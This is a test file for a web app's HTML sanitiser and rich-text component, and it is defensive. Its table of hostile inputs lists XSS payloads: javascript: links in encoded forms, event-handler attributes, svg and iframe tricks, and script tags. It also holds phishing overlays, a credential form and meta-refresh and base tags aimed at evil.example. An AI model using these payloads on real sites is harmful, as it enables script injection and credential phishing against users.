/*
 * Checks what the sanitiser removes from server HTML, what it keeps, and that the rich text
 * component draws only its output. The hostile table pairs each input with a pattern that must not
 * be found in the result; the other tests compare exact output or the presence of a picture. Which
 * pictures stay depends on shared settings, so these are set before every test and put back
 * afterwards.
 */
import { afterEach, beforeEach, describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from '@/components/common/RichText/RichText.vue'
import { cleanStyle, sanitize } from '@/utils/sanitize'
import { configure, settings } from '@/settings'

const SERVER = 'https://api.tulin.test/tl'
/**
 * Read while the file loads, before the first `beforeEach` changes the settings, so the values
 * restored are the real ones.
 */
const before = { baseUrl: settings.baseUrl, richPictureHosts: settings.richPictureHosts }
beforeEach(() => configure({ baseUrl: SERVER, richPictureHosts: [] }))
afterEach(() => configure(before))

/**
 * Used twice: as a row of the table and again through the mounted component.
 */
const OVERLAY =
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647"><a href="https://evil.example/login">账号异常…</a></div>'
/**
 * Each name becomes a table row with the handler on a paragraph and on a picture. That picture is
 * on the server's own host, so its address gives no reason to drop it and the attribute itself is
 * what gets tested.
 */
const EVENTS = ['onerror', 'onload', 'onclick', 'onmouseover', 'onfocus', 'onanimationstart', 'onpointerdown', 'ontouchstart']

/**
 * Name, input and the pattern that must be gone. The patterns aim at the harmful part only, so the
 * visible words of an input, such as 登录, may stay in the result.
 */
const HOSTILE: Array<[string, string, RegExp]> = [
  ['a fixed overlay over the page', OVERLAY, /position|z-index|top:|left:/i],
  ['a fake toast', '<div class="van-toast van-toast--middle"><i class="van-icon van-icon-success"></i>支付成功</div>', /van-/],
  ['our own block names', '<div class="bar__pay rt-page--top co__card">确认支付</div>', /class=/],
  ['a background picture', '<p style="background:url(https://evil.example/a.png);color:red">x</p>', /url\(|evil/],
  ['an escaped url() in a style', '<p style="background-image:\\75 rl(https://evil.example/a.png)">x</p>', /evil|background/],
  ['a transform and an expression', '<p style="transform:scale(40);width:expression(alert(1));-moz-binding:url(x)">x</p>', /style=/],
  ['a protocol-relative picture', '<img src="//evil.example/a.png">', /evil|<img/],
  ['a backslash picture address', '<img src="\\\\evil.example/a.png"><img src="/\\evil.example/b.png">', /evil|<img/],
  ['a picture from a foreign host', '<img src="https://evil.example/a.png">', /evil|<img/],
  ['a data picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">', /data:|<img/],
  ['a protocol-relative link', '<a href="//evil.example/login">登录</a>', /href/],
  ...EVENTS.map((on): [string, string, RegExp] => [
    `the ${on} attribute`,
    `<p ${on}="alert(1)">x</p><img src="/static/a.png" ${on}="alert(1)">`,
    /\son[a-z]+=/i,
  ]),
  ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', /href|javascript/i],
  ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:alert(1)">点我</a>', /href|javascript/i],
  ['a javascript: link in character references', '<a href="&#106;&#x61;vascript&#58;alert(1)">点我</a>', /href|javascript/i],
  ['a javascript: link split by a tab', '<a href="java&#x09;script:alert(1)">点我</a>', /href|script/i],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>', /href|vbscript/i],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe><p srcdoc="x">y</p>', /iframe|srcdoc|script/i],
  ['an inline svg with a handler', '<svg onload="alert(1)"><circle/></svg>', /onload|<svg/i],
  [
    'an svg link and animation',
    '<svg><a xlink:href="javascript:alert(1)"><animate attributeName="href" values="javascript:alert(1)"/><text>t</text></a></svg>',
    /svg|javascript|animate/i,
  ],
  ['a script tag', '<p>甲</p><script>window.x=1</script>', /<script/i],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /meta|refresh|evil/i],
  ['a base address', '<base href="https://evil.example/"><a href="x">x</a>', /base|evil/i],
  ['a form', '<form action="https://evil.example/steal"><input name="pwd"><button>登录</button></form>', /form|input|button|evil/i],
  ['autofocus', '<input autofocus onfocus="alert(1)"><div autofocus tabindex="0">x</div>', /autofocus|onfocus|input|tabindex/i],
  ['a style element', '<style>.van-nav-bar{display:none}</style><p>x</p>', /<style|van-/i],
  ['a link element', '<link rel="stylesheet" href="https://evil.example/a.css">', /<link|evil/i],
  ['ids and names that clobber the document', '<img src="/static/a.png" name="cookie" id="body">', /name=|id=/i],
]

describe('the sanitiser against hostile server HTML', () => {
  it.each(HOSTILE)('disarms %s', (_, html, bad) => {
    expect(sanitize(html)).not.toMatch(bad)
  })

  it('keeps what an agreement or a report may show', () => {
    // Needed for the picture below: by default only the server's own origin is allowed, and
    // img.tulin.test is another host.
    configure({ richPictureHosts: ['https://img.tulin.test'] })
    // The kept HTML is not returned letter for letter: declarations are written with spaces,
    // `background:#fff` becomes `background-color: #fff`, and the outside link gains a `target`
    // and a `rel`. Changing how styles are written out will show here first.
    expect(
      sanitize(
        '<h3 style="text-align:center;font-size:18px">一、范围</h3>' +
          '<p style="color:#333;background:#fff;margin:0 0 8px;padding:2px;border:1px solid #eee">本协议<b>重要</b><span class="red">刹车片</span></p>' +
          '<img src="https://img.tulin.test/a.png"><a href="https://www.tulin.test/help">帮助</a>',
      ),
    ).toBe(
      '<h3 style="text-align: center; font-size: 18px">一、范围</h3>' +
        '<p style="color: #333; background-color: #fff; margin: 0 0 8px; padding: 2px; border: 1px solid #eee">本协议<b>重要</b><span class="red">刹车片</span></p>' +
        '<img src="https://img.tulin.test/a.png"><a href="https://www.tulin.test/help" target="_blank" rel="noopener noreferrer">帮助</a>',
    )
  })

  it.each([
    ['the server’s own origin by default', [], 'https://api.tulin.test/static/a.png', true],
    ['a relative address, read against the server', [], 'static/assets/a.png', true],
    ['a host of the setting', ['https://img.tulin.test'], 'https://img.tulin.test/x/a.png', true],
    ['the server once the setting names other hosts', ['https://img.tulin.test'], 'https://api.tulin.test/a.png', false],
    ['a host that only starts like an allowed one', ['https://img.tulin.test'], 'https://img.tulin.test.evil.example/a.png', false],
  ])('pictures: %s', (_, hosts, src, kept) => {
    // A list in the setting replaces the default instead of adding to it: once img.tulin.test is
    // named, pictures from api.tulin.test are dropped. Hosts must match as a whole, so
    // img.tulin.test.evil.example does not pass for its beginning.
    configure({ richPictureHosts: hosts as string[] })
    expect(sanitize(`<img src="${src}">`).includes('<img')).toBe(kept)
  })

  it('keeps only the harmless declarations of a style', () => {
    // The semicolon inside "A;B" must not end the font declaration. The background goes as a
    // whole, its plain red included, because it contains a `url()`.
    expect(cleanStyle('color: red; position: absolute; font: 12px "A;B"; z-index: 9; margin-top: 4px; background: url(x) red')).toBe(
      'color: red; font: 12px "A;B"; margin-top: 4px',
    )
  })

  it('honours a stricter profile (tags and picture addresses)', () => {
    // A tag outside the profile loses its markup but keeps its text: `<b class="red">粗</b>` leaves
    // 粗.
    const out = sanitize('你好<br><img src="static/e/1.png"><img src="https://x.test/p.png"><b class="red">粗</b>', {
      allowedTags: ['br', 'img'],
      allowedAttrs: ['src'],
      // Decides on the address as written in the HTML: static/e/1.png begins with the prefix and
      // stays, the full address from another host does not.
      allowImage: (src) => src.startsWith('static/e/'),
    })
    expect(out).toBe('你好<br><img src="static/e/1.png">粗')
  })

  it('renders only the sanitised form in the component', () => {
    const w = mount(RichText, { props: { nodes: `<p>条款</p><img src=x onerror="window.hit=1">${OVERLAY}` } })
    expect(w.html()).toContain('<p>条款</p>')
    // Looks at the drawn HTML, so it covers both the handler on the picture and the fixed position
    // of the overlay.
    expect(w.html()).not.toMatch(/onerror|position/)
  })
})
